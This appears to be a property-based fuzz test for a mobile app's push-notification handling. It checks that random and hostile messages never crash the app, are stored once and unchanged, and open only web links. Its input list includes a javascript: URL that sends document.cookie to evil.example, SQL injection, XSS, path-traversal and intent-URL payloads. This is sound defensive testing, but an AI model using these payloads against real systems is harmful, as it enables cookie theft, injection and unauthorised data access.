/**
 * Random and hostile push messages through every road a message takes: the
 * background handler, the foreground listener, the initial message and the
 * opened-message listener. No road may throw, store a message twice, or store
 * it other than it came; web links only ever go to the launcher, as received.
 */
import * as fc from 'fast-check';

import { DialogStack, type ScreenContext } from '../../src/kit/dialogs';
import { dbhelper } from '../../src/store/dbhelper_global';
import { drained } from '../../src/kit/log';
import { main } from '../../src/app/main';
import { isOpenableMessageLink } from '../../src/kit/outside_links';
import { NotificationHandling } from '../../src/messaging/notification_handling';
import { textForm } from '../../src/messaging/push_message';
import type { PushMessage } from '../../src/platform';
import { freshContext } from '../platform/fakePlatform';
import { DBHelper } from '../../src/store/database_helper';
import { dateText, dateTimeText } from '../../src/store/date_time_text';
import { recordCounts } from './counts';

/** Runs per road and property; the seed makes every run the same. */
const RUNS = 200;
const SEED = 20241219;
const T0 = new Date(2024, 2, 5, 23, 59, 59, 999).getTime() * 1000 + 123;

type Road = 'background' | 'foreground' | 'initial' | 'opened';
const ROADS: Road[] = ['background', 'foreground', 'initial', 'opened'];

// ---- what arrives -------------------------------------------------------

const hostile = fc.constantFrom(
  '',
  'null',
  'javascript:alert(document.cookie)',
  'JaVaScRiPt:fetch("https://evil.example/?c="+document.cookie)',
  'intent://scan/#Intent;scheme=zxing;package=com.evil.app;S.browser_fallback_url=https%3A%2F%2Fevil.example;end',
  'file:///data/data/com.vontix.app/databases/Alerts.db',
  'content://com.vontix.app.provider/../../databases/Alerts.db',
  "x'); DROP TABLE alert_table; --",
  '" OR 1=1 --',
  '<script>alert(1)</script><img src=x onerror=alert(2)>',
  '%s%n%x%00',
  '\u0000\u0001\u001f',
  '\u202egnp.exe',
  '\r\n\tline\u2028break',
  '😀👍🏽👨‍👩‍👧‍👦🏳️‍🌈',
  'ﷺ ॐ 𝕍𝕠𝕟𝕥𝕚𝕩 Ωmega ǅ',
  'whatsapp://send?text=hi',
  'https://www.vontix.example/post/1?x=<"\'>&y=%E2%82%AC#frag',
);

const text = fc.oneof(
  { weight: 3, arbitrary: fc.string() },
  { weight: 3, arbitrary: fc.string({ unit: 'binary', maxLength: 300 }) },
  { weight: 2, arbitrary: fc.string({ unit: 'grapheme', maxLength: 100 }) },
  { weight: 4, arbitrary: hostile },
  { weight: 1, arbitrary: fc.string({ minLength: 20_000, maxLength: 60_000 }) },
);

/** Any value a field may hold on the wire, text or not. */
const value: fc.Arbitrary<unknown> = fc.oneof(
  { weight: 8, arbitrary: text },
  { weight: 2, arbitrary: fc.constantFrom(null, undefined) },
  { weight: 1, arbitrary: fc.oneof(fc.integer(), fc.double(), fc.boolean()) },
  { weight: 1, arbitrary: fc.object({ maxDepth: 3 }) },
  { weight: 1, arbitrary: fc.array(fc.jsonValue({ maxDepth: 2 }), { maxLength: 5 }) },
);

const android = fc.oneof(
  fc.constantFrom(undefined, null, {}),
  fc.object({ maxDepth: 1 }),
  // Shapes the service never sends: nothing may break on them either.
  fc.constantFrom(0, '', 'yes', true, []),
);

const notification = fc.oneof(
  { weight: 1, arbitrary: fc.constantFrom(undefined, null, 'a notification', 7, []) },
  {
    weight: 6,
    arbitrary: fc.record({ title: value, body: value, android }, { requiredKeys: [] }),
  },
);

const data = fc.oneof(
  { weight: 1, arbitrary: fc.constantFrom(undefined, null, {}, 'blog', ['blog']) },
  {
    weight: 6,
    arbitrary: fc
      .tuple(fc.dictionary(fc.string(), value, { maxKeys: 5 }), value)
      .map(([rest, blog]) => (blog === undefined ? rest : { ...rest, blog })),
  },
);

const pushMessage: fc.Arbitrary<PushMessage> = fc
  .record({ messageId: value, notification, data }, { requiredKeys: [] })
  .map((m) => m as PushMessage);

// ---- what the roads must do --------------------------------------------

const isMap = (v: unknown): v is Record<string, unknown> =>
  typeof v === 'object' && v !== null && !Array.isArray(v);

interface Expected {
  /** How many rows this message may leave: [at least, at most]. */
  rows: [number, number];
  link: string | null;
}

function expectedOf(road: Road, message: PushMessage): Expected {
  const n: unknown = message.notification;
  const d: unknown = message.data;
  const blog = isMap(d) ? d.blog : undefined;
  const link = blog === null || blog === undefined ? null : textForm(blog);
  const plain =
    (n === undefined || n === null || isMap(n)) && (d === undefined || d === null || isMap(d));
  const androidPart = isMap(n) ? n.android : undefined;
  const withAndroid = isMap(androidPart);
  const withoutAndroid = androidPart === undefined || androidPart === null;
  // A data-only message is no entry of the inbox, whatever else it holds.
  const dataOnly = n === undefined || n === null;
  const some = (rows: number): [number, number] => [rows, rows];
  // Where the message's shape leaves the choice open, only "at most once" holds.
  const open: [number, number] = [0, 1];
  switch (road) {
    case 'background':
      return { rows: dataOnly ? some(0) : isMap(n) && plain ? some(1) : open, link };
    case 'foreground':
      if (dataOnly) return { rows: some(0), link };
      if (!plain) return { rows: open, link };
      return { rows: link === null ? some(0) : isMap(n) ? some(1) : open, link };
    default:
      return {
        rows: plain && withAndroid ? some(1) : plain && withoutAndroid ? some(0) : open,
        link,
      };
  }
}

// ---- one delivery -------------------------------------------------------

const unhandled: unknown[] = [];
const onUnhandled = (reason: unknown) => void unhandled.push(reason);
beforeAll(() => process.on('unhandledRejection', onUnhandled));
afterAll(() => process.off('unhandledRejection', onUnhandled));

const contextFor = (initial: PushMessage | null) =>
  freshContext({
    now: T0,
    answers: {
      http: {
        get: async () => ({ status: 200, contentType: 'application/json', body: new Uint8Array() }),
      },
      messaging: { getInitialMessage: async () => initial },
    },
  });

/** Delivers one message by one road and yields what it left behind. */
async function deliver(road: Road, message: PushMessage) {
  const fake = await contextFor(road === 'initial' ? message : null);
  const context: ScreenContext = { dialogs: new DialogStack() };
  // Open the store first, so what follows is the road's own doing.
  await dbhelper().querySpecific();
  let thrown: unknown = null;
  if (road === 'background') {
    await main();
    await fake.backgroundHandler!(message).catch((e: unknown) => (thrown = e ?? 'rejected'));
  } else {
    await new NotificationHandling(DBHelper.instance).handleMessaging(context, 'Here, , There');
    try {
      if (road === 'foreground') fake.emitForeground(message);
      if (road === 'opened') fake.emitOpened(message);
    } catch (e) {
      thrown = e ?? 'thrown';
    }
  }
  await drained();
  const rows = (await DBHelper.instance.querySpecific()).map((r) => ({ ...r }));
  return { fake, context, thrown, rows };
}

function checkRoad(road: Road, message: PushMessage, outcome: Awaited<ReturnType<typeof deliver>>) {
  const { fake, context, thrown, rows } = outcome;
  const expected = expectedOf(road, message);
  expect(thrown).toBeNull();
  expect(unhandled).toEqual([]);
  expect(rows.length).toBeGreaterThanOrEqual(expected.rows[0]);
  expect(rows.length).toBeLessThanOrEqual(expected.rows[1]);
  expect(fake.logs.filter((l) => l.startsWith('Unobserved error'))).toEqual([]);

  const n = isMap(message.notification) ? message.notification : {};
  const logged = (prefix: string) =>
    fake.logs.find((l) => l.startsWith(prefix))?.slice(prefix.length);
  for (const row of rows) {
    if (road === 'background') {
      // The stored texts are the ones the handler logged.
      expect(row).toMatchObject({
        title: logged('Handling a background title: '),
        body: logged('Handling a background body: '),
        blog: logged('Handling a background link: '),
        status: 'unread',
        date: dateText(T0),
        datetime: dateTimeText(T0),
      });
      if (typeof n.title === 'string') expect(row.title).toBe(n.title);
      if (typeof n.body === 'string') expect(row.body).toBe(n.body);
    } else {
      expect(row).toEqual({
        id: 1,
        title: textForm(n.title),
        body: textForm(n.body),
        blog: textForm(expected.link),
        status: 'unread',
        date: dateText(T0),
        datetime: dateTimeText(T0),
      });
    }
    expect(fake.logs).toContain(`iddddddddddddddddddddddddd : ${row.id}`);
  }
  if (road !== 'background') {
    // A web link leaves the app only through the launcher, as it came but for surrounding
    // blanks; no other scheme leaves.
    expect(fake.callsTo('urlLauncher', 'launch').map((c) => c.args[0])).toEqual(
      expected.link !== null && isOpenableMessageLink(expected.link) ? [expected.link.trim()] : [],
    );
    expect(fake.calls.filter((c) => c.service === 'webView')).toEqual([]);
    for (const call of fake.callsTo('localNotifications', 'show')) {
      const shown = call.args[0] as {
        android: { htmlFormatTitle: boolean; htmlFormatContent: boolean };
      };
      expect(shown.android).toMatchObject({ htmlFormatTitle: false, htmlFormatContent: false });
    }
  }
  if (road === 'initial' || road === 'opened') {
    expect(context.dialogs.size).toBe(rows.length);
  }
}

describe.each(ROADS)('the %s road', (road) => {
  test(`${RUNS} random and hostile messages: none throws, each stored at most once and as it came`, async () => {
    const tally = { runs: 0, stored: 0, launched: 0 };
    await fc.assert(
      fc.asyncProperty(pushMessage, async (message) => {
        const outcome = await deliver(road, message);
        checkRoad(road, message, outcome);
        tally.runs++;
        tally.stored += outcome.rows.length;
        tally.launched += outcome.fake.callsTo('urlLauncher', 'launch').length;
      }),
      { numRuns: RUNS, seed: SEED + ROADS.indexOf(road) },
    );
    // The generator reaches the storing branch often enough to mean something.
    expect(tally.stored).toBeGreaterThan(RUNS / 4);
    recordCounts(`push payloads, ${road} road`, tally);
  }, 120_000);

  const megabyte = 'ä€😀x'.repeat(1 << 18).slice(0, 1 << 20);
  const large: [string, PushMessage][] = [
    [
      'a megabyte body',
      {
        notification: { title: 't', body: megabyte, android: {} },
        data: { blog: 'https://www.vontix.example/p' },
      },
    ],
    [
      'a megabyte title',
      { notification: { title: megabyte, body: 'b', android: {} }, data: { blog: '' } },
    ],
    [
      'a megabyte link',
      {
        notification: { title: 't', body: 'b', android: {} },
        data: { blog: `https://www.vontix.example/?q=${megabyte}` },
      },
    ],
  ];
  test.each(large)(
    `${road}: %s is stored whole`,
    async (_, message) => {
      const outcome = await deliver(road, message);
      checkRoad(road, message, outcome);
      expect(outcome.rows).toHaveLength(1);
    },
    30_000,
  );
});

// A lone surrogate cannot be written as UTF-8. Stored as its WTF-8 bytes it
// would read back as three U+FFFD; it must read back as the one U+FFFD that
// every other consumer of the text shows.
describe('text that is not well-formed UTF-16', () => {
  const message: PushMessage = {
    notification: { title: 'a\ud800b', body: '\udc00\ud800 end 😀', android: {} },
    data: { blog: 'https://www.vontix.example/p?\ud83d' },
  };
  test.each(ROADS)('%s: reads back as the well-formed text', async (road) => {
    const { rows } = await deliver(road, message);
    expect(rows.map(({ title, body, blog }) => ({ title, body, blog }))).toEqual([
      {
        title: 'a\ufffdb',
        body: '\ufffd\ufffd end 😀',
        blog: 'https://www.vontix.example/p?\ufffd',
      },
    ]);
  });
});
